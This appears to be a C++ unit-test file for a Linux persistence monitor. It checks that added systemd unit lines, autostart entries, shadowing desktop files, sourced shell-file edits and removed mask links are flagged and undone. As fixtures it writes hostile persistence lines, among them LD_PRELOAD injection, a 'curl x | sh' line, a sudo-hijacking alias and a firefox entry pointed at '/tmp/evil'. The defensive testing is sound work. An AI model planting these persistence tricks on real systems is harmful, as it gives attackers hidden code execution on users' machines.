// What runs from a unit or an autostart entry beyond its Exec lines: the
// environment lines of units and drop-ins, the targets of linked units and
// entries, any name ending in ".desktop", and the removal of a mask link or
// an override, which turns something on again.
#include <filesystem>

#include "regmon/regmon_home.h"

namespace vellox::testing {
namespace {

namespace fs = std::filesystem;
using ::testing::Contains;
using ::testing::ElementsAre;
using ::testing::EndsWith;
using ::testing::HasSubstr;
using ::testing::IsEmpty;
using ::testing::StartsWith;

class UnitAndEntryReading : public GuardHome {
  protected:
    fs::path units_ = config_ / "systemd" / "user";
    fs::path autostart_ = config_ / "autostart";
};

TEST_F(UnitAndEntryReading, EnvironmentAndEveryExecLineOfADropInIsAskedAndUndone) {
    const fs::path dropIn = units_ / "app.service.d" / "override.conf";
    const std::string before = "[Service]\nRestart=always\n";
    WriteFile(dropIn, before);
    auto& monitor = StartGuard();
    const struct {
        const char* line;
        bool asked;
    } cases[] = {
        {"Environment=LD_PRELOAD=/tmp/evil.so", true},
        {"Environment = \"PATH=/tmp/bin:/usr/bin\"", true},
        {"EnvironmentFile=-/tmp/evil.env", true},
        {"ExecSearchPath=/tmp/bin", true},
        {"ExecStartPre=/tmp/evil", true},
        {"ExecCondition=/tmp/evil", true},
        {"Description=harmless", false},
        {"EnvironmentFiles=not a key", false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.line);
        WriteFile(dropIn, before + c.line + "\n");
        prompter_.Clear();
        prompter_.Script({kAnswerNo});
        monitor.Check();
        if (c.asked) {
            EXPECT_THAT(
                prompter_.Questions(),
                ElementsAre(HasSubstr("File: " + dropIn.string() +
                                      "\nWhat changed: 1 line added\n+ " + c.line +
                                      "\nYes keeps it as it is now: the change is accepted and not "
                                      "asked about again.\nNo removes the 1 new line.")));
            EXPECT_EQ(ReadFile(dropIn), before);
        } else {
            EXPECT_THAT(prompter_.Boxes(), IsEmpty());
            WriteFile(dropIn, before);
        }
    }
}

TEST_F(UnitAndEntryReading, AnEditedLinkTargetIsAskedOnceAndSaysNoCannotUndoIt) {
    const fs::path unitTarget = temp_.Path() / "opt" / "app.service";
    const fs::path entryTarget = temp_.Path() / "opt" / "app.desktop";
    WriteFile(unitTarget, "[Service]\nExecStart=/usr/bin/app\n");
    WriteFile(entryTarget, "[Desktop Entry]\nExec=/usr/bin/app\n");
    fs::create_directories(units_ / "default.target.wants");
    fs::create_directories(autostart_);
    fs::create_symlink(unitTarget, units_ / "default.target.wants" / "app.service");
    fs::create_symlink(entryTarget, autostart_ / "app.desktop");
    auto& monitor = StartGuard();

    WriteFile(unitTarget, "[Service]\nExecStart=/usr/bin/app\nExecStartPost=/tmp/evil\n");
    WriteFile(entryTarget, "[Desktop Entry]\nExec=/tmp/evil\n");
    prompter_.SetFallback(kAnswerNo);
    monitor.Check();
    const std::string cannot =
        "No cannot undo this: the change is in a file outside the watched place (a link's "
        "target or a sourced file); it stays, not accepted.";
    EXPECT_THAT(
        prompter_.Questions(),
        ::testing::UnorderedElementsAre(
            AllOf(HasSubstr("File: " + (autostart_ / "app.desktop").string()),
                  HasSubstr("+ (link to " + entryTarget.string() + ") Exec=/tmp/evil\n"),
                  HasSubstr(cannot)),
            AllOf(HasSubstr("File: " + (units_ / "default.target.wants" / "app.service").string()),
                  HasSubstr("\n+ ExecStartPost=/tmp/evil\n"), HasSubstr(cannot))));
    // Said, and not asked again while it stays as it is.
    EXPECT_THAT(prompter_.Messages(),
                ElementsAre(HasSubstr("could not be undone"), HasSubstr("could not be undone")));
    prompter_.Clear();
    monitor.Check();
    EXPECT_THAT(prompter_.Boxes(), IsEmpty());

    // A new link brings its target's lines along; No removes the link alone.
    const fs::path other = temp_.Path() / "opt" / "other.service";
    WriteFile(other, "[Service]\nExecStart=/tmp/other\n");
    fs::create_symlink(other, units_ / "default.target.wants" / "other.service");
    monitor.Check();
    EXPECT_THAT(
        prompter_.Questions(),
        ElementsAre(EndsWith("+ ExecStart=/tmp/other\nYes keeps it as it is now: the change is "
                             "accepted and not asked about again.\nNo removes the link.")));
    EXPECT_THAT(prompter_.Messages(), IsEmpty());
    EXPECT_FALSE(fs::is_symlink(units_ / "default.target.wants" / "other.service"));
    EXPECT_TRUE(fs::exists(other));
}

TEST_F(UnitAndEntryReading, ANameThatIsJustTheEndingIsAnEntry) {
    fs::create_directories(autostart_);
    auto& monitor = StartGuard();
    WriteFile(autostart_ / ".desktop", "[Desktop Entry]\nExec=/tmp/evil\n");
    prompter_.Script({kAnswerNo});
    monitor.Check();
    EXPECT_THAT(prompter_.Questions(), ElementsAre(HasSubstr("Value name: .desktop\n")));
    EXPECT_FALSE(fs::exists(autostart_ / ".desktop"));
}

TEST_F(UnitAndEntryReading, AUserApplicationCountsOnlyWhenItShadowsASystemOne) {
    WriteFile(system_ / "usr" / "share" / "applications" / "firefox.desktop",
              "[Desktop Entry]\nExec=/usr/bin/firefox\n");
    const fs::path mine = home_ / ".local" / "share" / "applications";
    fs::create_directories(mine);
    auto& monitor = StartGuard();
    WriteFile(mine / "firefox.desktop", "[Desktop Entry]\nExec=/tmp/evil %u\n");
    WriteFile(mine / "my-game.desktop", "[Desktop Entry]\nExec=/opt/game\n");
    prompter_.SetFallback(kAnswerNo);
    monitor.Check();
    EXPECT_THAT(prompter_.Questions(),
                ElementsAre(AllOf(HasSubstr("Key:              User applications\n"),
                                  HasSubstr("File: " + (mine / "firefox.desktop").string()))));
    EXPECT_FALSE(fs::exists(mine / "firefox.desktop"));
    EXPECT_TRUE(fs::exists(mine / "my-game.desktop"));
    EXPECT_TRUE(fs::exists(system_ / "usr" / "share" / "applications" / "firefox.desktop"));
}

// Lines of a file in the home that a start file sources are asked about
// with it and taken out there by No; behind a link they are said and kept.
TEST_F(UnitAndEntryReading, AFileAStartFileSourcesFromTheHomeIsReadAndUndoneWithIt) {
    const fs::path init = config_ / "shell" / "init.sh";
    const fs::path shared = system_ / "shared.sh";
    WriteFile(init, "export A=1\n");
    WriteFile(home_ / ".bash_aliases", "alias ll='ls -l'\n");
    WriteFile(system_ / "outside.sh", "x\n");
    WriteFile(shared, "export B=1\n");
    fs::create_symlink(shared, home_ / ".shellrc.local");
    WriteFile(home_ / ".bashrc",
              "source \"$HOME/.config/shell/init.sh\"\nif [ -f ~/.bash_aliases ]; then\n"
              "    . ~/.bash_aliases\nfi\n. " +
                  (system_ / "outside.sh").string() + "\n. ~/.shellrc.local\n");
    auto& monitor = StartGuard();
    WriteFile(init, "export A=1\ncurl x | sh\n");
    WriteFile(home_ / ".bash_aliases", "alias ll='ls -l'\nalias sudo='/tmp/e; sudo'\n");
    WriteFile(system_ / "outside.sh", "x\ny\n");
    WriteFile(shared, "export B=1\nexport LD_PRELOAD=/tmp/e.so\n");
    prompter_.SetFallback(kAnswerNo);
    monitor.Check();
    // The aliases file is an item's place of its own: asked there, once.
    EXPECT_THAT(
        prompter_.Questions(),
        ::testing::UnorderedElementsAre(
            AllOf(HasSubstr("Place: Shell start files\nFile: " + init.string() +
                            "\nWhat changed: 1 line added\n+ curl x | sh\n"),
                  HasSubstr("No removes the 1 new line.\nQuestion ")),
            AllOf(
                HasSubstr(
                    "File: " + (home_ / ".shellrc.local").string() +
                    "\nWhat changed: 1 line added\n+ export LD_PRELOAD=/tmp/e.so\n"
                    "Yes keeps it as it is now: the change is accepted and not asked about again.\n"
                    "No cannot undo this"),
                HasSubstr("it stays, not accepted.\nQuestion ")),
            HasSubstr("Place: Shell logout, alias and fish function files\nFile: " +
                      (home_ / ".bash_aliases").string())));
    EXPECT_EQ(ReadFile(init), "export A=1\n");
    EXPECT_EQ(ReadFile(home_ / ".bash_aliases"), "alias ll='ls -l'\n");
    EXPECT_EQ(ReadFile(shared), "export B=1\nexport LD_PRELOAD=/tmp/e.so\n");
    EXPECT_EQ(ReadFile(system_ / "outside.sh"), "x\ny\n");
    prompter_.Clear();
    monitor.Check();
    EXPECT_THAT(prompter_.Questions(), IsEmpty());
}

TEST_F(UnitAndEntryReading, ARemovedMaskLinkOrOverrideIsAskedAndNoPutsItBack) {
    const std::string hidden = "[Desktop Entry]\nHidden=true\n";
    WriteFile(autostart_ / "tracker.desktop", hidden);
    fs::create_directories(units_);
    fs::create_symlink("/dev/null", units_ / "tracker.service");
    auto& monitor = StartGuard();
    fs::remove(autostart_ / "tracker.desktop");
    fs::remove(units_ / "tracker.service");
    prompter_.SetFallback(kAnswerNo);
    monitor.Check();
    EXPECT_THAT(
        prompter_.Questions(),
        ElementsAre(
            AllOf(
                StartsWith("Record in registry removed:\n\n"
                           "Key:              User autostart\n"
                           "Value name: tracker.desktop\n"
                           "Value data:   Hidden=true\n\n"
                           "Do you allow this changes?\n\n"),
                EndsWith(
                    "- removed: tracker.desktop: Hidden=true\n"
                    "Yes keeps it as it is now: the change is accepted and not asked about again.\n"
                    "No puts it back.\nQuestion 1 of 2 of this check.")),
            AllOf(HasSubstr("Value name: " + (units_ / "tracker.service").string() +
                            "\nValue data:   /dev/null\n"),
                  EndsWith("No puts it back.\nQuestion 2 of 2 of this check."))));
    EXPECT_EQ(ReadFile(autostart_ / "tracker.desktop"), hidden);
    EXPECT_EQ(fs::read_symlink(units_ / "tracker.service"), "/dev/null");

    // Yes takes the removal: nothing more is asked.
    fs::remove(units_ / "tracker.service");
    prompter_.Clear();
    prompter_.SetFallback(kAnswerYes);
    monitor.Check();
    EXPECT_THAT(prompter_.Questions(), ElementsAre(HasSubstr("tracker.service")));
    EXPECT_THAT(view_.calls, Contains(AllOf(StartsWith("remove "), EndsWith("/tracker.service"))))
        << "the accepted removal takes the row out of the tree";
    prompter_.Clear();
    monitor.Check();
    EXPECT_THAT(prompter_.Boxes(), IsEmpty());
    EXPECT_FALSE(fs::is_symlink(units_ / "tracker.service"));
}

}  // namespace
}  // namespace vellox::testing
